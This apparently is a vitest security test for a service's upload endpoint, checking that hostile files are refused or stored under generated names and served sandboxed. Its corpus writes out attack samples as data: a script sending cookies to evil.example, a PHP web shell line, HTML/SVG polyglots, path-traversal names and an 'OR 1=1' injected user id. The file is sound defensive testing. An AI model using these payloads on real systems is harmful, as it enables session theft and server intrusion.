// Gate: uploads. A corpus of hostile uploads: files past the size limits, pages, scripts and
// programs dressed as pictures, polyglots, hostile file names and requests without a valid
// sign-in. Each is refused, or (a valid picture or clip under a hostile name or declared type)
// stored under a generated name; nothing is written outside DATA_DIR/uploads.
import fs from 'node:fs'
import path from 'node:path'
import { afterAll, beforeAll, expect, it } from 'vitest'
import { makeService, signIn, type SignedIn, type TestService } from './helpers.ts'
import { BOUNDARY, multipart, tally, walkFiles, type Part } from './gates-support.ts'

/**
 * Strings are read as latin1, so a character below 256 becomes exactly one byte, and numbers are
 * taken as byte values. bytes('MZ', [0x90, 0]) is therefore four bytes long, which lets text and
 * binary parts be mixed freely.
 */
const bytes = (...parts: (string | number[] | Buffer)[]) =>
  Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))))
const MB = 1024 * 1024

const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
)
const JPEG_HEAD = [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, ...Buffer.from('JFIF\0'), 1, 1, 0, 0, 1, 0, 1, 0, 0]
/**
 * Used on its own as a valid clip, padded to go past the size limit, and as the front of a
 * polyglot. It has to be acceptable by itself, or the case of a clip declared as a script could
 * not end as 'generated'.
 */
const WAV = bytes('RIFF', [36, 0, 0, 0], 'WAVEfmt ', [16, 0, 0, 0, 1, 0, 1, 0, 0x80, 0x3e, 0, 0, 0, 0x7d, 0, 0, 2, 0, 16, 0], 'data', [0, 0, 0, 0])
const MP3_FRAME = [0xff, 0xfb, 0x90, 0x64]
/**
 * Keep this ASCII and at most 253 characters. The JPEG case writes PAGE.length + 2 into a single
 * byte, because a JPEG segment's length counts its own two length bytes: 115 characters give 117.
 */
const PAGE = '<!doctype html><html><body><script>fetch("/api/counsel/user/info?token="+localStorage.token)</script></body></html>'

/**
 * The defaults describe an honest PNG upload, so a case spells out just what it changes. An
 * undefined encodedName falls back to false, which is why hostileNames may leave out its third
 * entry.
 */
const file = (data: Buffer, filename = 'photo.png', type = 'image/png', encodedName = false): Part => ({
  name: 'file',
  file: { filename, type, data, encodedName },
})

/**
 * refused; generated: stored under a generated name; inert: a valid picture that is also a
 * script without any markup, stored and served only as the picture (browsers never run an
 * image/* answer as a script)
 */
type Outcome = 'refused' | 'generated' | 'inert'
interface Case {
  what: string
  /** the parts after the sign-in fields (or instead of them, with `signIn: false`) */
  parts: (me: SignedIn, other: SignedIn) => Part[]
  /**
   * Leaving this out means signed in: the loop drops the leading token and userid fields only when
   * the value is exactly false.
   */
  signIn?: boolean
  outcome: Outcome
}

/**
 * File name and declared type agree in every row, so a refusal cannot come from a mismatch between
 * the two and has to come from the content. All rows are expected to be 'refused'.
 */
const hostileFiles: Array<[string, Buffer, string, string]> = [
  // [what, content, file name, declared type]
  ['an HTML page named .png', Buffer.from(PAGE), 'photo.png', 'image/png'],
  ['an SVG with a script named .png', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script></svg>'), 'a.png', 'image/png'],
  ['an SVG picture', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><circle r="4"/></svg>'), 'a.svg', 'image/svg+xml'],
  ['an XML-wrapped SVG named .jpg', Buffer.from('<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg"/>'), 'a.jpg', 'image/jpeg'],
  ['a script named .jpg', Buffer.from('fetch("//evil.example/?c="+document.cookie)'), 'a.jpg', 'image/jpeg'],
  ['a Windows program named .gif', bytes('MZ', [0x90, 0, 3, 0, 0, 0, 4, 0], Buffer.alloc(50), 'PE\0\0'), 'a.gif', 'image/gif'],
  ['a Linux program named .mp3', bytes([0x7f], 'ELF', [2, 1, 1, 0], Buffer.alloc(56)), 'voice.mp3', 'audio/mpeg'],
  ['a PDF named .png', Buffer.from('%PDF-1.7\n1 0 obj<</JS(app.alert(1))/S/JavaScript>>endobj'), 'a.png', 'image/png'],
  ['a zip named .webp', bytes([0x50, 0x4b, 0x03, 0x04], Buffer.alloc(26)), 'a.webp', 'image/webp'],
  ['a PHP script named .jpg', Buffer.from('<?php system($_GET["c"]); ?>'), 'shell.jpg', 'image/jpeg'],
  ['a video named .m4a', bytes([0, 0, 0, 16], 'ftypisom', [0, 0, 0, 0], [0, 0, 0, 33], 'hdlr', Buffer.alloc(8), 'vide', Buffer.alloc(13)), 'a.m4a', 'audio/mp4'],
  ['plain text named .wav', Buffer.from('just some words'), 'a.wav', 'audio/wav'],
  ['an empty file', Buffer.alloc(0), 'a.png', 'image/png'],
  // polyglots: the leading bytes of a picture or clip, then a page
  ['a PNG signature followed by a page', bytes(PNG.subarray(0, 8), PAGE), 'a.png', 'image/png'],
  ['a whole PNG with a page appended', bytes(PNG, PAGE), 'a.png', 'image/png'],
  ['a GIF header followed by a script tag', bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0], '<script>alert(1)</script>'), 'a.gif', 'image/gif'],
  ['a JPEG with a page in its comment segment', bytes(JPEG_HEAD, [0xff, 0xfe, 0, PAGE.length + 2], PAGE, [0xff, 0xd9]), 'a.jpg', 'image/jpeg'],
  ['a WAV carrying an SVG', bytes(WAV, '<svg/onload=alert(1)>'), 'a.wav', 'audio/wav'],
  ['an MP3 frame followed by an iframe', bytes(MP3_FRAME, Buffer.alloc(8), '<iframe srcdoc="<script>alert(1)</script>">'), 'a.mp3', 'audio/mpeg'],
  ['a WebP header followed by a page', bytes('RIFF', [0, 0, 0, 0], 'WEBPVP8 ', Buffer.alloc(8), PAGE), 'a.webp', 'image/webp'],
]

/**
 * Each name is sent with the same valid PNG, so the name is the one hostile thing about the
 * request. The targets x.png, secrets.json and /tmp/x.png are looked for again at the end of the
 * test; a new target name needs adding there too.
 */
const hostileNames: Array<[string, string, boolean?]> = [
  ['a path-traversal name', '../../x.png'],
  ['a backslash traversal name', '..\\..\\..\\x.png'],
  ['an encoded traversal name', '..%2F..%2Fx.png'],
  ['a traversal name in RFC 5987 form', '../../secrets.json', true],
  ['an absolute name', '/tmp/x.png'],
  ['a Windows absolute name', 'C:\\Windows\\System32\\x.png'],
  ['a name with a NUL byte', 'a.png\u0000.html'],
  ['a name with control characters', 'a\u0001\u001b[2J.png'],
  ['a name of 4000 characters', 'x'.repeat(3996) + '.png'],
  ['a name that is a dot folder', '.'],
]

/**
 * The size cases are exactly one byte over: the padding is 10 * MB + 1 minus the PNG's own length,
 * which makes 10,485,761 bytes in total, and the clip comes to 5,242,881 in the same way. The
 * sign-in cases send a valid picture, so nothing but their fields can cause the refusal.
 */
const CASES: Case[] = [
  { what: 'a picture over 10 MB', parts: () => [file(bytes(PNG, Buffer.alloc(10 * MB + 1 - PNG.length)))], outcome: 'refused' },
  { what: 'a clip over 5 MB', parts: () => [file(bytes(WAV, Buffer.alloc(5 * MB + 1 - WAV.length)), 'v.wav', 'audio/wav')], outcome: 'refused' },
  { what: 'two files in one request (a picture, then a page)', parts: () => [file(PNG), file(Buffer.from(PAGE), 'b.png')], outcome: 'refused' },
  ...hostileFiles.map(([what, data, name, type]): Case => ({ what, parts: () => [file(data, name, type)], outcome: 'refused' })),
  ...hostileNames.map(([what, name, encoded]): Case => ({ what: `a picture under ${what}`, parts: () => [file(PNG, name, 'image/png', encoded)], outcome: 'generated' })),
  {
    what: 'a GIF that is also a script (GIF89a/*...*/=alert(1))',
    parts: () => [file(bytes('GIF89a/*', [1, 0, 0, 0, 0], ',', [0, 0, 0, 0, 1, 0, 1, 0, 0, 2, 2, 0x44, 1, 0], ';*/=alert(1)//'), 'a.js', 'text/javascript')],
    outcome: 'inert',
  },
  { what: 'a picture declared as a page', parts: () => [file(PNG, 'index.html', 'text/html')], outcome: 'generated' },
  { what: 'a clip declared as a script', parts: () => [file(WAV, 'a.js', 'application/javascript')], outcome: 'generated' },
  // sign-in
  { what: 'no sign-in fields', signIn: false, parts: () => [file(PNG)], outcome: 'refused' },
  { what: 'a wrong token', signIn: false, parts: (me) => [{ name: 'token', value: 'A'.repeat(43) }, { name: 'userid', value: String(me.user_id) }, file(PNG)], outcome: 'refused' },
  { what: "a token with another user's id", signIn: false, parts: (me, other) => [{ name: 'token', value: me.token }, { name: 'userid', value: String(other.user_id) }, file(PNG)], outcome: 'refused' },
  { what: 'a revoked token', signIn: false, parts: (_me, other) => [{ name: 'token', value: other.token }, { name: 'userid', value: String(other.user_id) }, file(PNG)], outcome: 'refused' },
  { what: 'an injected userid', signIn: false, parts: (me) => [{ name: 'token', value: me.token }, { name: 'userid', value: `${me.user_id} OR 1=1` }, file(PNG)], outcome: 'refused' },
  { what: 'a right pair, then the file, then a wrong userid', signIn: false, parts: (me, other) => [{ name: 'token', value: me.token }, { name: 'userid', value: String(me.user_id) }, file(PNG), { name: 'userid', value: String(other.user_id) }], outcome: 'refused' },
  { what: 'a wrong pair before the file and a right one after it', signIn: false, parts: (me) => [{ name: 'token', value: 'A'.repeat(43) }, { name: 'userid', value: String(me.user_id) }, file(PNG), { name: 'token', value: me.token }], outcome: 'refused' },
]

/**
 * Anchored at both ends, so no part of the client's file name can survive in a matching URL: the
 * name must be 32 lower-case hex digits and the extension must be on this list. A stored x.png or
 * a .html ending fails the match.
 */
const GENERATED = /^\/uploads\/\d{8}\/[0-9a-f]{32}\.(png|jpg|gif|webp|wav|ogg|webm|mp3|m4a|aac)$/

let svc: TestService
let me: SignedIn
let other: SignedIn

// The second user's tokens are revoked after the sign-in, so the revoked-token case presents a
// pair that was once issued rather than an invented one. Its user id also serves the cases with
// mismatched ids.
beforeAll(async () => {
  svc = await makeService()
  me = await signIn(svc, '13800000001')
  other = await signIn(svc, '13900000002')
  await svc.app.inject({ method: 'POST', url: '/dev/revoke-tokens', payload: { mobile: '13900000002' } })
})

afterAll(async () => {
  // The optional call matters when makeService itself fails: svc is then undefined, and a second
  // error here would distract from the first.
  await svc?.close()
})

/**
 * The boundary in the header has to be the one multipart() writes between the parts. An answer
 * that is not JSON makes res.json() throw and so fails the test.
 */
async function upload(parts: Part[]) {
  const res = await svc.app.inject({
    method: 'POST',
    url: '/api/common/upload',
    headers: { 'content-type': `multipart/form-data; boundary=${BOUNDARY}` },
    payload: multipart(parts),
  })
  return { status: res.statusCode, body: res.json() }
}

it('refuses every hostile upload, stores valid content only under generated names, and writes nothing outside DATA_DIR/uploads', { timeout: 30_000 }, async () => {
  // Leaves out what may change during normal work: the uploads folder and the database with its
  // -wal and -shm companions. The pattern is anchored, so a file such as service.sqlite.bak would
  // still be reported.
  const outside = (files: Map<string, string>) =>
    new Map([...files].filter(([f]) => !f.startsWith('uploads' + path.sep) && !/^service\.sqlite(-wal|-shm)?$/.test(f)))
  const before = walkFiles(svc.dataDir)
  // walkFiles covers the data folder alone, while ../../x.png taken from DATA_DIR/uploads lands
  // one level above it. The names already there are remembered so that older entries are not
  // blamed on this run.
  const parent = new Set(fs.readdirSync(path.dirname(svc.dataDir)))
  const wrong: string[] = []
  const stored: string[] = []
  let refused = 0
  let inert = 0
  for (const c of CASES) {
    const signedIn = c.signIn === false ? [] : [{ name: 'token', value: me.token }, { name: 'userid', value: String(me.user_id) }]
    const res = await upload([...signedIn, ...c.parts(me, other)])
    // The order of the checks matters: the URL is read only after code 1 is known, since a refusal
    // need not carry any data.
    const storedAs = res.status === 200 && res.body.code === 1 && GENERATED.test(res.body.data.url)
    // A refusal has two accepted shapes, status 401 or status 200 with code 0. Any other answer,
    // such as a 500 or a success whose URL does not match GENERATED, becomes 'other', which no
    // case expects. A stored file that should have been refused shows up as 'generated'.
    const got: Outcome | 'other' =
      res.status === 401 || (res.status === 200 && res.body.code === 0)
        ? 'refused'
        : storedAs
          ? c.outcome === 'inert' ? 'inert' : 'generated'
          : 'other'
    if (got === 'refused') refused++
    if (storedAs) stored.push(res.body.data.url)
    if (got === 'inert') inert++
    // Mismatches are collected instead of asserted on the spot, so one failing case does not hide
    // the ones after it.
    if (got !== c.outcome) wrong.push(`${c.what}: ${got} (${res.status} ${JSON.stringify(res.body).slice(0, 100)})`)
  }

  const after = walkFiles(svc.dataDir)
  // Catches both new and overwritten files: a new path has no earlier hash, and undefined differs
  // from any hash.
  const written = [...outside(after)].filter(([f, hash]) => before.get(f) !== hash).map(([f]) => f)
  const newUploads = [...after.keys()].filter((f) => f.startsWith('uploads' + path.sep) && !before.has(f))
  // Limited to the names the hostile list aims at, so unrelated entries appearing in the parent
  // folder meanwhile do not fail the test.
  const strayNeighbours = fs.readdirSync(path.dirname(svc.dataDir)).filter((n) => !parent.has(n) && /^(x\.png|secrets\.json)$/.test(n))
  // Reported before the assertions, so the figures appear on a failing run too. Inert pictures are
  // also in stored and are subtracted: 43 cases should give 30 refused, 13 stored, and of those 12
  // generated and 1 inert.
  tally(
    'uploads',
    `${CASES.length} hostile uploads tried, ${refused} refused, ${stored.length - inert} stored under generated names ` +
      `(valid content under a hostile name or declared type), ${inert} stored as an inert picture (image/*, nosniff, sandbox), ` +
      `${written.length + strayNeighbours.length} written outside DATA_DIR/uploads`,
  )
  expect(wrong).toEqual([])
  expect(written).toEqual([])
  expect(strayNeighbours).toEqual([])
  // The absolute name would land here if it were used as given, and neither folder listing reaches
  // this place. The file must not exist on the machine beforehand.
  expect(fs.existsSync('/tmp/x.png')).toBe(false)
  // Compares in both directions: a file left behind by a refused upload fails, and so does an
  // answered URL without a file. Paths are turned into URL form first, and both sides are sorted
  // because their orders differ.
  expect(newUploads.map((f) => '/' + f.split(path.sep).join('/')).sort()).toEqual([...stored].sort())
  // what was stored is served as the picture or clip it is, sandboxed
  for (const url of stored) {
    const res = await svc.app.inject({ url })
    expect(res.headers['content-type']).toMatch(/^(image|audio)\//)
    // nosniff keeps a browser from choosing another type than the declared one, which is what the
    // inert GIF relies on.
    expect(res.headers['x-content-type-options']).toBe('nosniff')
    expect(res.headers['content-security-policy']).toContain('sandbox')
  }
})
